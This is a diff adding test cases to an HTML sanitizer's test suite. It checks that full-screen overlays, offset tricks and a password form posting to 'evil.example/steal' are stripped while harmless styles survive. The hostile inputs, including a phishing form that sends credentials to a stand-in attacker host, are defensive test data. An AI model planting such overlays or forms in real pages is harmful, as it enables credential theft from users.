@@ -19,6 +19,24 @@ describe('sanitizeHtml', () => {
     ['data: html in a link', '<a href="data:text/html,<script>alert(1)</script>">x</a>', /data:text/i],
     ['data: html in a picture', '<img src="data:text/html;base64,PHNjcmlwdD4=">', /data:text/i],
     ['address on another host without a scheme', '<img src="//evil.example/a.png">', /evil/i],
+    [
+      'full-screen overlay',
+      '<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:9999;background:#fff">假登录</div>',
+      /position|z-index|\btop:|\bleft:|\bright:|\bbottom:/i,
+    ],
+    ['content lifted by a transform', '<p style="transform: translateY(-400px)">x</p>', /transform/i],
+    [
+      'content lifted by a negative margin',
+      '<p style="margin-top: -800px; float: left">x</p>',
+      /margin|float/i,
+    ],
+    ['borrowed overlay class of the app', '<div class="van-overlay qn-layer">x</div>', /van-|qn-/],
+    [
+      'form posting to another site',
+      '<form action="https://evil.example/steal" method="post"><input name="pwd" type="password">' +
+        '<select><option>1</option></select><textarea>t</textarea><button formaction="https://evil.example">提交</button></form>',
+      /<form|<input|<select|<textarea|<button|evil/i,
+    ],
   ])('removes a %s', (_what, html, bad) => {
     expect(sanitizeHtml(html)).not.toMatch(bad)
   })
@@ -33,6 +51,23 @@ describe('sanitizeHtml', () => {
     expect(out).toContain('src="http://img.example/a.png"')
     expect(out).toContain('src="data:image/png;base64,AAAA"')
     expect(out).toContain('正文')
+  })
+
+  it('keeps colour, font, text, spacing, size and border styles and the text of removed controls', () => {
+    const out = sanitizeHtml(
+      '<p style="color: red; font-size: 16px; text-align: center; margin: 4px 0px; padding: 2px; ' +
+        'width: 50%; border: 1px solid blue; position: absolute">正文</p><form><label>姓名</label></form>',
+    )
+    const p = new DOMParser().parseFromString(out, 'text/html').querySelector('p')!
+    expect(p.style.color).toBe('red')
+    expect(p.style.fontSize).toBe('16px')
+    expect(p.style.textAlign).toBe('center')
+    expect(p.style.marginTop).toBe('4px')
+    expect(p.style.paddingLeft).toBe('2px')
+    expect(p.style.width).toBe('50%')
+    expect(p.style.borderTopStyle).toBe('solid')
+    expect(p.style.position).toBe('')
+    expect(out).toContain('姓名')
   })
 
   it('gives nothing for no value', () => {
